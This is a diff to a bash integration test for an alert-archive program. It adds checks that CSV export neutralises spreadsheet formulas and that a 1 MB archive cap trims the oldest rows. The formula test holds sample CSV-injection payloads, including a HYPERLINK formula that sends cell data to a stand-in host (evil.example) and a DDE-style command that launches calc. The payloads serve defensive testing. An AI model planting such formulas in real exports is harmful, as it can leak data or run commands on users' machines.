@@ -3,8 +3,10 @@
 # The alert archive through the real program, headless, in temp XDG dirs: every kind of
 # accepted line becomes a row that `torvane-alert history` prints in each format (CSV and
 # JSON read back by Python's parsers) with and without a running instance; its options
-# filter and refuse bad values; kill -9 in a storm leaves a database that passes
-# integrity_check and holds a gapless run of the storm's alerts; a read-only and a full
+# filter and refuse bad values; a name that a spreadsheet would run as a formula is quoted
+# in CSV; kill -9 in a storm leaves a database that passes
+# integrity_check and holds a gapless run of the storm's alerts; a 1 MB cap keeps what fits
+# and `status` counts what it trimmed; a read-only and a full
 # disk (tmpfs, when this user may mount one) are said once and stop neither notices nor the
 # history file.
 set -euo pipefail
@@ -77,7 +79,25 @@ PY
   [[ $format == running ]] && stop
 done
 
-# 2. kill -9 in a storm of distinct alerts: a whole database holding the storm's first
+# 2. Router text that a spreadsheet would run as a formula: the CSV cell starts with a quote
+#    (read back by Python's parser); the text and JSON output keep it as it came.
+rm -rf "$XDG_STATE_HOME"
+start
+formulas=('=HYPERLINK("http://evil.example/?"&A1,"Click")' "@SUM(1+1)*cmd|' /C calc'!A0" '+1-555-0100' '-2+3')
+for i in "${!formulas[@]}"; do s attack --name "${formulas[$i]}" --sid $((i + 1)); settle; done
+stop
+python3 - "$app" "${formulas[@]}" <<'PY' || fail "formulas in CSV"
+import csv, io, json, subprocess, sys
+app, names = sys.argv[1], sys.argv[2:]
+def run(*args):
+    return subprocess.run([app, "history", *args], check=True, capture_output=True).stdout.decode()
+rows = list(csv.DictReader(io.StringIO(run("--format", "csv"), newline="")))
+assert [r["name"] for r in rows] == ["'" + n for n in names], rows
+assert all(r[k][:1] not in ("=", "+", "-", "@") for r in rows for k in r), rows
+assert [o["name"] for o in json.loads(run("--format", "json"))] == names
+PY
+
+# 3. kill -9 in a storm of distinct alerts: a whole database holding the storm's first
 #    alerts without a gap, and the next start goes on writing it. The storm lasts 2 s; a gap
 #    is the archive's fault only while the kernel dropped no UDP datagram meanwhile (a loaded
 #    machine can), else the rows need only be the storm's, in order.
@@ -117,7 +137,35 @@ for delay in 0 0.6; do
   echo "kill -9 $delay s after the first row: $n alerts archived, whole"
 done
 
-# 3. A read-only and a full disk for the archive's folder (tmpfs): said once; notices and the
+# 4. ArchiveMaxMB=1 under a storm of rows of about 500 bytes (about 2,000 fit): the oldest go
+#    only down to the cap, and `status` counts them, so that rows left and rows trimmed add
+#    up to the alerts accepted.
+rm -rf "$XDG_STATE_HOME"
+settings=$XDG_CONFIG_HOME/torvane-alert/settings.ini
+cp "$settings" "$work/settings.saved"
+echo 'ArchiveMaxMB=1' >>"$settings"
+start
+long=$(printf 'x%.0s' $(seq 300))
+"$sim" --port "$port" --rate 5000 --count 12000 --distinct --sid 500000 --name "Cap.$long" attack >/dev/null
+trimmed_and_left() {
+  "$app" status >"$work/status"
+  accepted=$(sed -n 's/^accepted: //p' "$work/status")
+  trimmed=$(sed -n 's/^archive_trimmed: //p' "$work/status")
+  left=$(sqlite3 "$archive" 'SELECT count(*) FROM alerts')
+  [[ $accepted -gt 0 && $((trimmed + left)) -eq $accepted ]]
+}
+for _ in $(seq 100); do trimmed_and_left && break; sleep 0.1; done
+trimmed_and_left || fail "status: archive_trimmed $trimmed + $left rows left != $accepted accepted"
+stop
+size=$(stat -c %s "$archive")
+[[ $left -ge 1000 && $trimmed -gt 0 && $size -le $((1024 * 1024 + 65536)) && $size -ge $((700 * 1024)) ]] ||
+  fail "at a 1 MB cap: $left rows left, $trimmed trimmed, $size bytes"
+[[ $(sqlite3 "$archive" 'SELECT max(CAST(sid AS INTEGER)) FROM alerts') -ge $((500000 + accepted - 1)) ]] ||
+  fail "the newest alerts did not stay"
+echo "1 MB cap: $accepted alerts, $left rows left, $trimmed trimmed, $size bytes"
+cp "$work/settings.saved" "$settings"
+
+# 5. A read-only and a full disk for the archive's folder (tmpfs): said once; notices and the
 #    history file beside it go on.
 rm -rf "$XDG_STATE_HOME" "$XDG_DATA_HOME"
 archive_dir=$(dirname "$archive"); mkdir -p "$archive_dir"
